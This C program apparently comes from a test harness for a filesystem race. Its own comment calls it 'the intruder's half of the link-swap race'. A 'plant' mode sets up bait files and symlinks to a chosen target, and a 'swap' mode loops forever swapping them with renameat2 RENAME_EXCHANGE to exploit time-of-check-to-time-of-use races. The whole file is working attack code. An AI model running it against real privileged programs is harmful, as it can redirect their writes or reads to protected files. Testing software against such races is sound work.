/* The intruder's half of the link-swap race:
 *   swap_links swap DIR NAME...
 *       exchanges each NAME in DIR with .link.NAME (renameat2 with
 *       RENAME_EXCHANGE), round after round, until killed; a NAME that is
 *       not the intruder's to move is tried again in the next round.
 *   swap_links plant DIR UID TARGET NAME...
 *       (run by the directory's owner, before each run) puts a fresh
 *       regular file of UID, mode 666, at each NAME and a link of UID to
 *       TARGET at .link.NAME, whatever the last run left there: a run that
 *       replaced NAME with a file of its own ends the swap of that name. */
#define _GNU_SOURCE
#include <fcntl.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/stat.h>
#include <unistd.h>

int main(int argc, char **argv) {
  if (argc < 4) { fprintf(stderr, "usage: swap_links swap DIR NAME... | plant DIR UID TARGET NAME...\n"); return 2; }
  const int dir = open(argv[2], O_RDONLY | O_DIRECTORY | O_CLOEXEC);
  if (dir < 0) { perror(argv[2]); return 2; }
  if (strcmp(argv[1], "plant") == 0) {
    if (argc < 6) return 2;
    const uid_t uid = (uid_t)atoi(argv[3]);
    const char *target = argv[4];
    for (int i = 5; i < argc; ++i) {
      char bait[256], link[256], name[256];
      snprintf(bait, sizeof bait, ".bait.%s", argv[i]);
      snprintf(link, sizeof link, ".newlink.%s", argv[i]);
      snprintf(name, sizeof name, ".link.%s", argv[i]);
      unlinkat(dir, bait, 0);
      unlinkat(dir, link, 0);
      const int fd = openat(dir, bait, O_WRONLY | O_CREAT | O_EXCL | O_NOFOLLOW | O_CLOEXEC, 0666);
      if (fd < 0 || write(fd, "bait\r\n", 6) != 6 || fchown(fd, uid, uid) != 0 ||
          fchmod(fd, 0666) != 0 || close(fd) != 0 || renameat(dir, bait, dir, argv[i]) != 0 ||
          symlinkat(target, dir, link) != 0 ||
          fchownat(dir, link, uid, uid, AT_SYMLINK_NOFOLLOW) != 0 ||
          renameat(dir, link, dir, name) != 0) {
        perror(argv[i]);
        return 1;
      }
    }
    return 0;
  }
  char links[64][256];
  const int n = argc - 3 < 64 ? argc - 3 : 64;
  for (int i = 0; i < n; ++i) snprintf(links[i], sizeof links[i], ".link.%s", argv[3 + i]);
  for (;;) {
    for (int i = 0; i < n; ++i) renameat2(dir, argv[3 + i], dir, links[i], RENAME_EXCHANGE);
  }
}
